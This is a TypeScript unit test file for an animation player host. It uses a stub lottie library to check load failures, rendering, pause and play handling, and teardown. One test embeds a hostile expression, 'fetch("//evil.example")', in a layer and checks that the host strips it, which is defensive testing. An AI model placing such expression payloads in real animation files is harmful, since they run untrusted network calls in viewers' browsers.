import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { createPlayerHost, type FromPlayer } from './vectorPlayer';

/** A stand-in for lottie: records its items and lets a test deliver their events. */
interface StubItem {
  params: { renderer: string; autoplay: boolean; animationData: unknown; rendererSettings: { context: unknown } };
  listeners: Map<string, () => void>;
  calls: string[];
}
let items: StubItem[] = [];
const player = {
  loadAnimation: (params: unknown) => {
    const item: StubItem = { params: params as StubItem['params'], listeners: new Map(), calls: [] };
    items.push(item);
    return {
      addEventListener: (name: string, fn: () => void) => item.listeners.set(name, fn),
      play: () => item.calls.push('play'),
      pause: () => item.calls.push('pause'),
      resize: (w: number, h: number) => item.calls.push(`resize ${w}x${h}`),
      destroy: () => item.calls.push('destroy'),
    };
  },
} as unknown as Parameters<typeof createPlayerHost>[0];

const ANIMATION = { v: '5.7.4', fr: 30, ip: 0, op: 45, w: 300, h: 300, layers: [] };
const context = { canvas: {} };
const canvas = { getContext: () => context } as unknown as HTMLCanvasElement;

function serve(status: number, body: unknown): void {
  vi.stubGlobal('fetch', async () => new Response(JSON.stringify(body), { status }));
}

function host() {
  const posted: FromPlayer[] = [];
  return { posted, host: createPlayerHost(player, (m) => posted.push(m)) };
}

const load = (id: number, playing = true) => ({ type: 'load' as const, id, canvas, path: '/a.json', loop: true, playing });

describe('the animation player host', () => {
  beforeEach(() => {
    items = [];
  });
  afterEach(() => vi.unstubAllGlobals());

  it.each([
    ['a missing file', 404, { error: 'not found' }],
    ['a reply that is not an animation', 200, { code: 1, msg: '', data: null }],
    ['an animation without layers', 200, { ...ANIMATION, layers: undefined }],
  ])('reports %s as failed without starting the player', async (_name, status, body) => {
    serve(status, body);
    const { posted, host: h } = host();
    h.receive(load(1));
    await vi.waitFor(() => expect(posted).toEqual([expect.objectContaining({ type: 'failed', id: 1 })]));
    expect(items).toHaveLength(0);
  });

  it('draws on the given canvas, says when the first frame is in and when it ends', async () => {
    serve(200, ANIMATION);
    const { posted, host: h } = host();
    h.receive(load(7));
    await vi.waitFor(() => expect(items).toHaveLength(1));
    expect(items[0].params).toMatchObject({ renderer: 'canvas', autoplay: true, rendererSettings: { context } });
    items[0].listeners.get('DOMLoaded')!();
    items[0].listeners.get('complete')!();
    expect(posted).toEqual([
      { type: 'ready', id: 7 },
      { type: 'complete', id: 7 },
    ]);
  });

  it('hands the player the file without its expressions (script text under `x`)', async () => {
    const position = { s: true, x: { a: 0, k: 10 }, y: { a: 0, k: 20 } };
    const layer = { ty: 4, ks: { o: { a: 0, k: 100, x: 'fetch("//evil.example")' }, p: position } };
    serve(200, { ...ANIMATION, layers: [layer] });
    const { host: h } = host();
    h.receive(load(1));
    await vi.waitFor(() => expect(items).toHaveLength(1));
    expect(items[0].params.animationData).toEqual({ ...ANIMATION, layers: [{ ty: 4, ks: { o: { a: 0, k: 100 }, p: position } }] });
  });

  it('keeps a pause asked for while the file loads, then plays and pauses on request', async () => {
    serve(200, ANIMATION);
    const { host: h } = host();
    h.receive(load(1));
    h.receive({ type: 'pause', id: 1 });
    await vi.waitFor(() => expect(items).toHaveLength(1));
    expect(items[0].params.autoplay).toBe(false);
    h.receive({ type: 'play', id: 1 });
    h.receive({ type: 'pause', id: 1 });
    h.receive({ type: 'resize', id: 1, width: 300, height: 420 });
    h.receive({ type: 'destroy', id: 1 });
    h.receive({ type: 'play', id: 1 });
    expect(items[0].calls).toEqual(['play', 'pause', 'resize 300x420', 'destroy']);
  });

  it('never starts an animation ended while its file was loading, and says nothing of it', async () => {
    let arrive = () => undefined as void;
    vi.stubGlobal('fetch', () => new Promise<Response>((resolve) => (arrive = () => resolve(new Response(JSON.stringify(ANIMATION))))));
    const { posted, host: h } = host();
    h.receive(load(1));
    h.receive({ type: 'destroy', id: 1 });
    arrive();
    await new Promise((r) => setTimeout(r, 10));
    expect(items).toHaveLength(0);
    expect(posted).toEqual([]);
  });
});
